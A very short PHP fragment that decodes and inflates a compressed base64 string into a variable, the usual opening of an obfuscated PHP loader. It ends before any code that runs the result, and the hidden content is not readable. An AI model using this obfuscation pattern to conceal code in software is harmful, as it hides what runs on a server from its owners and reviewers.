<?php
$w = gzinflate(base64_decode('S8vMSY0vKC2JT87PK0nNKynWUIkP8A8OiVZPU4/VUYBxktVjNa0B'));
